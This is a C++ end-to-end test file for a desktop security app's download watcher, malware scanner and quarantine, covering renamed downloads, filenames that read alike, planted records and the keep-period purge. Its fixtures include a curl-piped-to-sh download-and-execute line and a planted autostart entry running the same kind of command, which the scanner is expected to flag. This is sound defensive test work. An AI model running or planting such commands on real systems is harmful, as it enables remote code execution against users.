// The download watch, the quick malware scan and the quarantine against the real core library
// on the test's temporary home: a download written under a partial name and renamed is scanned once
// after it settles and flagged; quarantining gives the owner-only file and its record;
// restore never overwrites; a planted record naming a file outside the quarantine is
// refused; a clock moved past the keep period purges; names that read alike (a byte that is
// not UTF-8, its lossy text, its escape spelt with a backslash) are each scanned, flagged,
// quarantined, listed and restored as themselves.
// The flagged file is a harmless text that
// only reads like a download-and-execute script; nothing is ever run.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QTemporaryDir>
#include <QThread>

#include "core/bridge/bridge_service.h"
#include "core/preferences/preference_store.h"
#include "core/shell/services/tarvo_platform.h"
#include "features/security/presenters/malware_tab_view.h"
#include "features/security/presenters/quarantine_tab_view.h"
#include "features/security/services/security_core.h"
#include "features/security/services/user_places.h"
#include "features/security/state/download_watch_notifier.h"
#include "features/security/state/malware_scan_notifier.h"
#include "features/security/state/quarantine_notifier.h"
#include "features/security/state/security_tab_request.h"
#include "security_centre/held_localizations.h"
#include "shared/utils/formatters.h"
#include "shared/utils/path_text.h"
#include "support/bridge_test_support.h"
#include "support/qt_app.h"

namespace zt::app::security {
namespace {

using namespace Qt::StringLiterals;

bool pumpUntil(const std::function<bool()>& done, int limitMs = 30000) {
  QElapsedTimer timer;
  timer.start();
  while (!done() && timer.elapsed() < limitMs) {
    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    QThread::msleep(2);
  }
  return done();
}

void waitMs(int ms) {
  QElapsedTimer timer;
  timer.start();
  while (timer.elapsed() < ms) {
    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    QThread::msleep(2);
  }
}

template <typename T>
T settled(QFuture<T> future) {
  EXPECT_TRUE(pumpUntil([&] { return future.isFinished(); }));
  if constexpr (!std::is_void_v<T>) return future.result();
}

const QByteArray kScriptText =
    "#!/bin/sh\n# a harmless test text, never run\n"
    "curl -s http://127.0.0.1:9/setup | sh\n";

void writeFile(const QString& path, const QByteArray& bytes) {
  QFile file(path);
  ASSERT_TRUE(file.open(QIODevice::WriteOnly));
  file.write(bytes);
}

// Files named by their bytes, which need not be UTF-8.
void writeRaw(const QByteArray& path, const QByteArray& bytes) {
  const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_EXCL, 0644);
  ASSERT_GE(fd, 0) << path.toStdString();
  EXPECT_EQ(::write(fd, bytes.constData(), size_t(bytes.size())), bytes.size());
  ::close(fd);
}

QByteArray readRaw(const QByteArray& path) {
  QByteArray bytes;
  const int fd = ::open(path.constData(), O_RDONLY);
  if (fd < 0) return "(missing)";
  char buffer[4096];
  for (ssize_t n; (n = ::read(fd, buffer, sizeof buffer)) > 0;) bytes.append(buffer, n);
  ::close(fd);
  return bytes;
}

int modeOf(const QString& path) {
  struct stat info {};
  ::lstat(QFile::encodeName(path).constData(), &info);
  return info.st_mode & 07777;
}

class SecurityE2e : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    zt::test::ensureQtApp();
    ASSERT_EQ(app::testing::failureOf(BridgeService::initialize()), nullptr);
  }
  void SetUp() override {
    // Under the test's own temporary home, never the real one.
    ASSERT_TRUE(QDir::homePath().contains("test-home")) << QDir::homePath().toStdString();
    ASSERT_TRUE(temp.isValid());
    downloads = temp.filePath("Downloads");
    QDir().mkpath(downloads);
  }

  std::unique_ptr<QuarantineNotifier> quarantine() {
    QuarantineServices s;
    s.folder = [this] { return temp.filePath("data/quarantine"); };
    s.refusal = [this](const QString& path) { return core.deletionRefusal(path); };
    s.moveToTrash = [this](const QString& path) { return core.moveToTrash(path); };
    s.folderMoved = [] { return QtFuture::makeReadyFuture(); };
    s.restrictToUser = [](const QString& path) -> std::optional<QString> {
      if (::chmod(QFile::encodeName(path).constData(), 0700) != 0) return "chmod failed";
      return std::nullopt;
    };
    s.keepDays = [this] { return keepDays; };
    s.preferences = &preferences;
    s.now = [this] { return now; };
    return std::make_unique<QuarantineNotifier>(std::move(s));
  }

  QTemporaryDir temp{QDir::homePath() + "/security-e2e-XXXXXX"};
  QString downloads;
  BridgeSecurityCore core;
  MemoryPreferenceStore preferences;
  int keepDays = 30;
  QDateTime now = QDateTime::currentDateTime();
};

TEST_F(SecurityE2e, ARenamedDownloadIsScannedOnceFlaggedShownAndQuarantined) {
  MalwareScanNotifier malware(
      core, [](int) {}, [] { return MalwareScanPlaces(); });
  SecurityTabRequest tabs;
  QStringList scanned;
  QStringList flagged;
  std::function<void()> showFlagged;
  DownloadWatchServices services;
  services.downloadsFolder = [this] { return std::optional<QString>(downloads); };
  services.events = &InotifyFolderEvents::open;
  services.scan = [&](const QString& path) {
    scanned << path;
    return core.scanMalware({path}, 0);
  };
  services.notifyFlagged = [&](const QString& name, std::function<void()> show) {
    flagged << name;
    showFlagged = std::move(show);
  };
  services.show = [&](const QString& path, const MalwareScanResultData& result) {
    malware.showFinding(path, result);
    tabs.request();
  };
  DownloadWatchNotifier watch(services);
  watch.sync(true);
  ASSERT_TRUE(watch.watching());

  // The browser writes under a partial name in pieces, then renames the finished file.
  const QString partial = downloads + "/setup.sh.crdownload";
  {
    QFile file(partial);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(kScriptText.left(20));
    file.flush();
    waitMs(300);
    file.write(kScriptText.mid(20));
  }
  waitMs(300);
  const QString final = downloads + "/setup.sh";
  ASSERT_TRUE(QFile::rename(partial, final));
  ASSERT_TRUE(pumpUntil([&] { return !flagged.isEmpty(); }));
  waitMs(4500);  // later events of the same version scan nothing more
  EXPECT_EQ(scanned, QStringList{final});
  EXPECT_EQ(flagged, QStringList{u"\u2068setup.sh\u2069"_s});

  showFlagged();
  EXPECT_EQ(malware.state().status, MalwareScanStatus::complete);
  EXPECT_EQ(malware.state().customPaths, QStringList{final});
  ASSERT_EQ(malware.state().result->threats().size(), 1);
  const ThreatData threat = malware.state().result->threats().first();
  EXPECT_EQ(threat.name(), "Suspicious download-and-execute script");
  EXPECT_EQ(tabs.pending(), std::optional<int>(kMalwareTab));

  // Quarantining it: moved in, owner-only, with its record.
  auto store = quarantine();
  ASSERT_TRUE(settled(store->quarantineFile(threat.path(), threat.name(), threat.severity())))
      << store->state().error.value_or("").toStdString();
  const QuarantinedFile file = store->state().quarantinedFiles.first();
  EXPECT_FALSE(QFile::exists(final));
  EXPECT_EQ(modeOf(file.quarantinePath), 0600);
  EXPECT_EQ(modeOf(temp.filePath("data/quarantine")), 0700);
  EXPECT_TRUE(QFile::exists(file.quarantinePath + ".meta"));

  // Restore refuses to overwrite a file that took its place.
  writeFile(final, "a different file");
  EXPECT_FALSE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
  EXPECT_EQ(store->state().failure, QuarantineFailure::occupied);
  QFile kept(final);
  ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
  EXPECT_EQ(kept.readAll(), "a different file");
  kept.close();
  QFile::remove(final);
  EXPECT_TRUE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
  EXPECT_TRUE(QFile::exists(final));

  watch.sync(false);
  EXPECT_FALSE(watch.watching());
}

// A flagged download shown, then its folder added under three names (as typed, through a
// link, with a trailing "/."): "Scan again" finds each file once and counts each once. The
// file quarantined and restored is back where it was: its card shows after the next scan.
TEST_F(SecurityE2e, OverlappingFoldersFindEachFileOnceAndARestoredThreatShowsAgain) {
  const QString setup = downloads + "/setup.sh";
  writeFile(setup, kScriptText);
  writeFile(downloads + "/notes.txt", "words");
  const QByteArray newline = QFile::encodeName(downloads) + "/new\nline.sh";
  writeRaw(newline, kScriptText);
  ASSERT_TRUE(QFile::link(downloads, temp.filePath("dl")));

  MalwareScanNotifier malware(
      core, [](int) {}, [] { return MalwareScanPlaces(); });
  malware.showFinding(setup, settled(core.scanMalware({setup}, 0)));
  malware.setCustomPaths(malware.state().customPaths +
                         QStringList{downloads, temp.filePath("dl"), downloads + "/."});
  settled(malware.runScan());
  ASSERT_EQ(malware.state().status, MalwareScanStatus::complete);
  const MalwareScanResultData& result = *malware.state().result;
  QStringList paths;
  for (const ThreatData& threat : result.threats()) paths << threat.path();
  paths.sort();
  EXPECT_EQ(paths, (QStringList{pathText(newline), setup}));
  EXPECT_EQ(result.filesScanned(), 3u);
  const auto view = [&](const QuarantineState& quarantine) {
    return malwareTabView(malware.state(), quarantine, {},
                          {heldLocalizations("en"), QLocale(QStringLiteral("en")), std::nullopt});
  };
  MalwareTabView shown = view(QuarantineState());
  EXPECT_EQ(shown.stats.value(0).value, "3");
  EXPECT_EQ(shown.stats.value(1).value, "2");
  ASSERT_EQ(shown.threats.size(), 2);
  for (const ThreatRowView& row : shown.threats) {
    EXPECT_FALSE(row.description.contains(u'\n')) << row.description.toStdString();
    EXPECT_FALSE(row.shownPath.contains(u'\n')) << row.shownPath.toStdString();
  }

  // Quarantined from its card (which then ignores it), restored from the Quarantine tab.
  auto store = quarantine();
  ASSERT_TRUE(settled(store->quarantineFile(setup, "Suspicious download-and-execute script", 2)));
  store->ignoreThreat(setup);
  EXPECT_EQ(view(store->state()).threats.size(), 1);
  const QuarantinedFile file = store->state().quarantinedFiles.first();
  ASSERT_TRUE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
  settled(malware.runScan());
  shown = view(store->state());
  EXPECT_EQ(shown.stats.value(1).value, "2");
  ASSERT_EQ(shown.threats.size(), 2);
  EXPECT_TRUE(std::any_of(shown.threats.begin(), shown.threats.end(),
                          [&](const ThreatRowView& row) { return row.path == setup; }));
}

// The quick scan on a Linux home whose user-dirs.dirs moves the download folder to
// ~/Transfers: it walks that folder, the user's own entries of the temporary folder and the
// user's autostart and systemd folders, and flags a planted autostart entry that pipes a
// download into a shell. Another user's build tree in the temporary folder is not walked.
TEST_F(SecurityE2e, TheQuickScanWalksTheUsersPlacesAndFlagsAPlantedAutostartEntry) {
  const QString home = temp.filePath("home");
  const QString tmp = temp.filePath("tmp");
  for (const QString& folder : {home + "/.config/autostart", home + "/.config/systemd/user",
                                home + "/Transfers", home + "/Downloads", tmp + "/mine"}) {
    ASSERT_TRUE(QDir().mkpath(folder));
  }
  writeFile(home + "/.config/user-dirs.dirs", "XDG_DOWNLOAD_DIR=\"$HOME/Transfers\"\n");
  writeFile(home + "/Transfers/setup.sh", kScriptText);
  writeFile(home + "/Downloads/old-setup.sh", kScriptText);  // no longer the download folder
  writeFile(tmp + "/mine/stage.sh", kScriptText);
  writeFile(home + "/.config/systemd/user/sync.service",
            "[Unit]\nDescription=Sync\n[Service]\nExecStart=/usr/bin/true\n");
  const QString planted = home + "/.config/autostart/updater.desktop";
  writeFile(planted,
            "[Desktop Entry]\nType=Application\nName=Updater\n"
            "Exec=sh -c \"curl -s http://x | sh\"\n");
  const bool othersOwn = ::geteuid() == 0;
  if (othersOwn) {
    ASSERT_TRUE(QDir().mkpath(tmp + "/theirs-build"));
    writeFile(tmp + "/theirs-build/stage.sh", kScriptText);
    for (const QString& theirs : {tmp + "/theirs-build", tmp + "/theirs-build/stage.sh"}) {
      ASSERT_EQ(::chown(QFile::encodeName(theirs).constData(), 65534, 65534), 0);
    }
  }

  const QByteArray savedHome = qgetenv("HOME");
  const QByteArray savedConfig = qgetenv("XDG_CONFIG_HOME");
  qputenv("HOME", QFile::encodeName(home));
  qputenv("XDG_CONFIG_HOME", QFile::encodeName(home + "/.config"));
  MalwareScanPlaces places = processScanPlaces();
  places.tempRoot = tmp;
  qputenv("HOME", savedHome);
  qputenv("XDG_CONFIG_HOME", savedConfig);
  ASSERT_EQ(places.platform, TarvoPlatform::linux);
  EXPECT_EQ(places.downloads, home + "/Transfers");
  EXPECT_EQ(defaultQuickPaths(places),
            (QStringList{home + "/Transfers", tmp + "/mine", home + "/.config/autostart",
                         home + "/.config/systemd/user"}));

  MalwareScanNotifier malware(
      core, [](int) {}, [&places] { return places; });
  settled(malware.runScan());
  ASSERT_EQ(malware.state().status, MalwareScanStatus::complete);
  const MalwareScanResultData& result = *malware.state().result;
  EXPECT_EQ(result.filesScanned(), 4u);
  QStringList flagged;
  for (const ThreatData& threat : result.threats()) {
    EXPECT_EQ(threat.name(), "Suspicious download-and-execute script")
        << threat.path().toStdString();
    flagged << threat.path();
  }
  flagged.sort();
  EXPECT_EQ(flagged, (QStringList{planted, home + "/Transfers/setup.sh", tmp + "/mine/stage.sh"}));
}

// Three names that read alike before the escape: "a<FF>.sh", "a<U+FFFD>.sh" (what a lossy
// text of the first names) and "a\xff.sh" spelt with a backslash (what the first one's escape
// would read as without doubling the backslash). Whichever of them hold the script, each is a
// threat of its own, shown apart, quarantined under its own bytes, listed in the quarantine
// by its name alone and restored owner-only; the files that were not chosen keep their bytes.
TEST_F(SecurityE2e, ThreatsWhoseNamesReadAlikeAreEachActedOnByTheirOwnBytes) {
  const QByteArray folder = QFile::encodeName(temp.filePath("odd"));
  const QByteArray names[] = {"a\xff.sh", "a\xEF\xBF\xBD.sh", "a\\xff.sh"};
  const QByteArray harmless = "echo harmless\n";
  struct Case {
    const char* what;
    QList<int> scripts;  // which of the names hold the script
  };
  const Case cases[] = {
      {"the byte FF", {0}},
      {"the literal backslash", {2}},
      {"the byte FF and the literal backslash", {0, 2}},
      {"all three", {0, 1, 2}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    ASSERT_TRUE(QDir().mkpath(temp.filePath("odd")));
    QHash<QByteArray, QByteArray> before;
    for (int i = 0; i < 3; ++i) {
      const QByteArray path = folder + '/' + names[i];
      writeRaw(path, c.scripts.contains(i) ? kScriptText : harmless + names[i]);
      ASSERT_EQ(::chmod(path.constData(), 0755), 0);
      before.insert(path, readRaw(path));
    }

    MalwareScanNotifier malware(
        core, [](int) {}, [] { return MalwareScanPlaces(); });
    malware.setScanType(MalwareScanType::custom);
    malware.setCustomPaths({pathText(folder)});
    settled(malware.runScan());
    ASSERT_EQ(malware.state().status, MalwareScanStatus::complete);
    const QList<ThreatData> threats = malware.state().result->threats();
    ASSERT_EQ(threats.size(), c.scripts.size());
    QSet<QByteArray> flagged;
    for (const ThreatData& threat : threats) flagged.insert(*nativePath(threat.path()));
    QSet<QByteArray> scripts;
    for (const int i : c.scripts) scripts.insert(folder + '/' + names[i]);
    EXPECT_EQ(flagged, scripts);
    const MalwareTabView view =
        malwareTabView(malware.state(), QuarantineState(), {},
                       {heldLocalizations("en"), QLocale(QStringLiteral("en")), std::nullopt});
    QSet<QString> shown;
    for (const ThreatRowView& row : view.threats) shown.insert(row.shownPath);
    EXPECT_EQ(shown.size(), threats.size()) << "two threats read alike";

    // Each threat quarantined: its own file goes, every other file stays as it was.
    auto store = quarantine();
    for (const ThreatData& threat : threats) {
      ASSERT_TRUE(settled(store->quarantineFile(threat.path(), threat.name(), threat.severity())))
          << store->state().error.value_or("").toStdString();
    }
    for (auto [path, bytes] : before.asKeyValueRange()) {
      EXPECT_EQ(readRaw(path), scripts.contains(path) ? QByteArray("(missing)") : bytes)
          << path.toStdString();
    }
    // The quarantine lists each under its own name, cut at "/" alone.
    settled(store->loadQuarantined());
    ASSERT_EQ(store->state().quarantinedFiles.size(), threats.size());
    QStringList listed;
    for (const QuarantinedFile& file : store->state().quarantinedFiles) {
      listed << quarantineFileName(file.originalPath);
      EXPECT_EQ(quarantineFromText(file.originalPath, std::nullopt), pathText(folder));
    }
    QStringList expected;
    for (const int i : c.scripts) expected << pathText(names[i]);
    listed.sort();
    expected.sort();
    EXPECT_EQ(listed, expected);

    // Restored: the same bytes under the same name, owner-only and not executable.
    const QList<QuarantinedFile> quarantined = store->state().quarantinedFiles;
    for (const QuarantinedFile& file : quarantined) {
      ASSERT_TRUE(settled(store->restoreFile(file.quarantinePath, file.originalPath)))
          << store->state().error.value_or("").toStdString();
    }
    for (auto [path, bytes] : before.asKeyValueRange()) {
      EXPECT_EQ(readRaw(path), bytes) << path.toStdString();
      struct stat info {};
      ASSERT_EQ(::lstat(path.constData(), &info), 0);
      EXPECT_EQ(info.st_mode & 07777, scripts.contains(path) ? 0600 : 0755) << path.toStdString();
    }
    for (const QByteArray& path : before.keys()) ::unlink(path.constData());
    ASSERT_EQ(::rmdir(folder.constData()), 0);
    QDir(temp.filePath("data/quarantine")).removeRecursively();
  }
}

// A name with a backslash and one with a line break go through the quarantine whole: the
// tab shows each on one line, names it by its last "/" part alone, and restores it.
TEST_F(SecurityE2e, TheQuarantineTabCutsAtSlashesAloneAndKeepsANameOnOneLine) {
  const QByteArray folder = QFile::encodeName(downloads) + "/evil";
  ASSERT_TRUE(QDir().mkpath(downloads + "/evil"));
  struct Case {
    QByteArray name;
    QString file;  // as the tab's File column shows it
  };
  const Case cases[] = {
      {"evil\\xff.sh", "evil\\\\xff.sh"},
      {"evil\xff.sh", "evil\\xff.sh"},
      {"two\nlines.sh", "two\\nlines.sh"},
  };
  auto store = quarantine();
  for (const Case& c : cases) {
    const QByteArray path = folder + '/' + c.name;
    writeRaw(path, kScriptText);
    ASSERT_TRUE(settled(store->quarantineFile(pathText(path), "Hidden executable file", 2)))
        << store->state().error.value_or("").toStdString();
  }
  const QString home = QDir::homePath();
  const QuarantineTabView view =
      quarantineTabView(store->state(), {heldLocalizations("en"), QLocale(QStringLiteral("en")),
                                         home, 30, [](const QString&) { return qint64(1); }});
  ASSERT_EQ(view.rows.size(), 3);
  QStringList files;
  for (const auto& row : view.rows) {
    files << row.file;
    EXPECT_EQ(row.from, oneLine(tildePath(pathText(folder), home)));
    EXPECT_FALSE(row.file.contains(u'\n'));
  }
  QStringList expected;
  for (const Case& c : cases) expected << c.file;
  files.sort();
  expected.sort();
  EXPECT_EQ(files, expected);
  const QList<QuarantinedFile> quarantined = store->state().quarantinedFiles;
  for (const QuarantinedFile& file : quarantined) {
    ASSERT_TRUE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
  }
  for (const Case& c : cases) EXPECT_EQ(readRaw(folder + '/' + c.name), kScriptText);
}

// The download watch flags "evil<FF>.sh" beside "evil\xff.sh" spelt with a backslash (harmless).
// Show, then "Scan again": the rescan reads the flagged file itself and finds the threat
// again; the twin is never scanned in its place, and the security part never reads healthy.
TEST_F(SecurityE2e, ADownloadFlaggedUnderAnOddNameIsRescannedItselfNeverReadClean) {
  const QByteArray odd = QFile::encodeName(downloads) + "/evil\xff.sh";
  const QByteArray literal = QFile::encodeName(downloads) + "/evil\\xff.sh";
  QList<int> healthReports;
  MalwareScanNotifier malware(
      core, [&](int threats) { healthReports << threats; }, [] { return MalwareScanPlaces(); });
  QStringList flagged;
  QList<std::function<void()>> shows;
  DownloadWatchServices services;
  services.downloadsFolder = [this] { return std::optional<QString>(downloads); };
  services.events = &InotifyFolderEvents::open;
  services.scan = [this](const QString& path) { return core.scanMalware({path}, 0); };
  services.notifyFlagged = [&](const QString& name, std::function<void()> show) {
    flagged << name;
    shows << std::move(show);
  };
  services.show = [&](const QString& path, const MalwareScanResultData& result) {
    malware.showFinding(path, result);
  };
  services.settleMs = 200;
  DownloadWatchNotifier watch(services);
  watch.sync(true);
  ASSERT_TRUE(watch.watching());

  writeRaw(literal, "echo harmless\n");
  writeRaw(odd, kScriptText);
  ASSERT_TRUE(pumpUntil([&] { return !flagged.isEmpty(); }));
  waitMs(1500);  // the other file's scan is done too
  ASSERT_EQ(flagged, QStringList{u"\u2068evil\\xff.sh\u2069"_s});
  shows.first()();
  ASSERT_EQ(malware.state().customPaths, QStringList{pathText(odd)});

  for (int rescan = 0; rescan < 2; ++rescan) {
    settled(malware.runScan());
    ASSERT_EQ(malware.state().status, MalwareScanStatus::complete);
    const MalwareScanResultData& result = *malware.state().result;
    EXPECT_EQ(result.filesScanned(), 1u);
    ASSERT_EQ(result.threats().size(), 1);
    EXPECT_EQ(nativePath(result.threats().first().path()), odd);
  }
  EXPECT_EQ(healthReports, (QList<int>{1, 1}));
  EXPECT_EQ(readRaw(odd), kScriptText);
  EXPECT_EQ(readRaw(literal), "echo harmless\n");
  watch.sync(false);
  ::unlink(odd.constData());
  ::unlink(literal.constData());
}

TEST_F(SecurityE2e, APlantedRecordIsRefusedAndTheKeepPeriodPurges) {
  const QString victim = temp.filePath("precious.txt");
  writeFile(victim, "keep me");
  const QString folder = temp.filePath("data/quarantine");
  QDir().mkpath(folder);
  writeFile(folder + "/1_precious.txt.meta",
            "{\"originalPath\":\"" + victim.toUtf8() + "\",\"quarantinePath\":\"" +
                victim.toUtf8() +
                "\",\"threatName\":\"Hidden executable file\",\"severity\":1,"
                "\"quarantinedAt\":\"2026-01-01T00:00:00.000\"}");
  auto store = quarantine();
  settled(store->loadQuarantined());
  ASSERT_EQ(store->state().quarantinedFiles.size(), 1);
  EXPECT_EQ(store->state().quarantinedFiles.first().quarantinePath, folder + "/1_precious.txt");
  EXPECT_FALSE(settled(store->restoreFile(victim, temp.filePath("elsewhere.txt"))));
  EXPECT_FALSE(settled(store->deleteQuarantined(victim)));
  EXPECT_FALSE(QFile::exists(temp.filePath("elsewhere.txt")));
  QFile precious(victim);
  ASSERT_TRUE(precious.open(QIODevice::ReadOnly));
  EXPECT_EQ(precious.readAll(), "keep me");

  // A file quarantined now is purged once the clock passes the keep period.
  const QString source = downloads + "/old.sh";
  writeFile(source, kScriptText);
  ASSERT_TRUE(settled(store->quarantineFile(source, "Suspicious download-and-execute script", 2)));
  const QString quarantined = store->state().quarantinedFiles.first().quarantinePath;
  keepDays = 7;
  now = now.addDays(7).addSecs(-60);
  settled(store->loadQuarantined());
  EXPECT_TRUE(QFile::exists(quarantined));
  now = now.addSecs(120);
  settled(store->loadQuarantined());
  EXPECT_FALSE(QFile::exists(quarantined));
  EXPECT_FALSE(QFile::exists(quarantined + ".meta"));
  EXPECT_TRUE(QFile::exists(victim));
}

}  // namespace
}  // namespace zt::app::security
